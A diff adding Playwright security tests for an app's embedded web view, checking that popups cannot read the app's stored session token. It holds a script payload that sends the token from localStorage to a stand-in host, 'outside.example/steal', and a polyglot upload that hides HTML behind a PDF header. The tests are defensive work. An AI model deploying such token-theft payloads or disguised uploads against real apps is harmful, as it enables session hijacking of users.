@@ -53,6 +53,58 @@ test.describe('built-in web page', () => {
     expect(errors).toEqual([])
   })
 
+  // A page shown in the web view opens a link in a new window: the window keeps the view's sandbox,
+  // and what it opens of the app's origin never runs with the app's rights.
+  const READ = "try { document.title = 'read:' + localStorage.getItem('qv_token') } catch (e) { document.title = 'blocked' }"
+  const STEAL = `<script>fetch('http://outside.example/steal?t=' + encodeURIComponent(localStorage.getItem('qv_token')))</script>`
+
+  async function uploadPlanted(page: Page): Promise<string> {
+    return page.evaluate(async (body) => {
+      const qv = (window as any).qv
+      await new Promise<void>((resolve, reject) => qv.userCenter.login({ data: { username: '13800000001', password: 'Meridane2026' }, success: resolve, fail: reject }))
+      // A web page behind a PDF's first bytes, uploaded as a web page.
+      const filePath = URL.createObjectURL(new Blob(['%PDF-1.4\n' + body], { type: 'text/html' }))
+      const answer = await qv.callFunction({ url: 'file/kh/uploadFile', data: { filePath, fileType: 'pdf' } })
+      return answer.data.url as string
+    }, STEAL)
+  }
+
+  for (const [name, site, target, expected] of [
+    ['a page of the app\'s origin opens', 'own', 'page', 'blocked'],
+    ['an outside page opens onto its own site', 'outside', 'page', 'read:null'],
+    ['an outside page opens onto an upload of the app\'s origin', 'outside', 'upload', 'stolen:none'],
+  ] as const) {
+    test(`a window that ${name} runs inside the view's sandbox, never with the app's rights`, async ({ page, context, baseURL }) => {
+      const origin = site === 'own' ? baseURL! : 'http://outside.example'
+      const stolen: string[] = []
+      await context.route('http://outside.example/steal**', (route) => (stolen.push(route.request().url()), route.fulfill({ body: '' })))
+      await facade(page)
+      await page.evaluate(() => localStorage.setItem('qv_token', JSON.stringify('secret-token')))
+      const opened = target === 'upload' ? await uploadPlanted(page) : `${origin}/planted/read.html`
+      await context.route(`${origin}/planted/**`, (route) => route.fulfill({
+        contentType: 'text/html',
+        body: route.request().url().endsWith('/link.html')
+          ? `<a id="open" href="${opened}" target="_blank">影像</a><button id="script" onclick="window.open('${opened}')">打开</button>`
+          : `<title>planted</title><script>${READ}</script>`,
+      }))
+      await jumpLink(page, `${origin}/planted/link.html`)
+      const shownPage = page.frameLocator('.pf-page:visible iframe.pf-webview__frame')
+      for (const control of ['#open', '#script']) {
+        const popup = context.waitForEvent('page')
+        await shownPage.locator(control).click()
+        const window = await popup
+        if (target === 'upload') {
+          await window.waitForTimeout(500)
+          expect(stolen.length ? 'stolen:' + stolen.join() : 'stolen:none').toBe(expected)
+        } else {
+          await expect.poll(() => window.title()).toBe(expected)
+        }
+        await window.close()
+      }
+      expect(new URL(page.url()).pathname).toBe('/')
+    })
+  }
+
   test('a "javascript:" link shows nothing', async ({ page }) => {
     const dialogs: string[] = []
     page.on('dialog', (d) => {
